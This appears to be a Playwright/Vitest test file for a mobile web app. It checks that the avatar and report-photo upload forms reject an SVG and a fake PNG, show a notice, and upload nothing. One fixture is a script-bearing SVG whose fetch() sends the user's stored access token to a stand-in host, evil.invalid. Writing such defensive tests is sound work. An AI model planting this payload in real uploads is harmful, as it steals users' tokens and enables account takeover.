// Uploads are pictures: a file the phone offers for a picture field goes up only when its bytes
// are a JPEG, PNG, WebP or GIF picture. An SVG (a document that runs script at the address the
// server keeps it under) and a text file named like a picture are refused with a notice.
import { describe, it, expect, beforeAll, afterAll, beforeEach } from 'vitest'
import type { Locator, Page } from 'playwright-core'
import { startApp, topPage, quietFor, type AppHarness } from './harness'

const SVG = Buffer.from(
  '<svg xmlns="http://www.w3.org/2000/svg"><script>fetch("https://evil.invalid/?t="+localStorage._USER_ACCESS_TOKEN)</script></svg>',
)
const NOT_PICTURES = [
  { label: 'an SVG with a script', file: { name: 'me.svg', mimeType: 'image/svg+xml', buffer: SVG } },
  { label: 'a text file named fake.png', file: { name: 'fake.png', mimeType: 'image/png', buffer: Buffer.from('not a picture at all') } },
]
const UPLOADS = ['api/house/upload-avatar-photo', 'api/house/upload-report-photo']

function toast(page: Page): Locator {
  return page.locator('.van-toast:visible').last()
}

describe('uploads are pictures', () => {
  let h: AppHarness
  beforeAll(async () => {
    h = await startApp({ serviceWorkers: 'allow' })
  })
  afterAll(async () => h?.close())
  beforeEach(async () => {
    await h.restart()
    await h.open('/')
    await h.signIn()
  })

  const uploads = () => h.server.requests.filter((r) => UPLOADS.includes(r.route ?? '')).length

  it.each(NOT_PICTURES)('the avatar page refuses $label', async ({ file }) => {
    await h.open('/pages/home/member-avatar')
    const view = topPage(h.page)
    await view.locator('input[type=file]').setInputFiles(file)
    await expect.poll(() => toast(h.page).textContent()).toContain('只能上传 JPG、PNG、WebP 或 GIF 图片')
    expect(await view.locator('.van-uploader__preview').count()).toBe(0)
    await view.getByText('确定').click()
    await expect.poll(() => toast(h.page).textContent()).toContain('请选择头像')
    await quietFor(h.page, 300)
    expect(uploads()).toBe(0)
    expect(h.server.state.uploads.size).toBe(0)
  })

  it.each(NOT_PICTURES)("the report's photo record refuses $label", async ({ file }) => {
    await h.open('/pages/home/my-report')
    await topPage(h.page).locator('.report-row__who').first().click()
    await expect.poll(() => topPage(h.page).getAttribute('data-route')).toBe('pages/home/report-detail')
    const detail = topPage(h.page)
    await detail.locator('.rd-tool--photo').click()
    const form = detail.locator('.rd-form--photo')
    await form.locator('input[type=file]').setInputFiles([file])
    await expect.poll(() => toast(h.page).textContent()).toContain('只能上传 JPG、PNG、WebP 或 GIF 图片')
    expect(await form.locator('.van-uploader__preview').count()).toBe(0)
    await form.getByText('提交').click()
    await quietFor(h.page, 500)
    expect(uploads()).toBe(0)
    expect(h.server.state.uploads.size).toBe(0)
  })
})
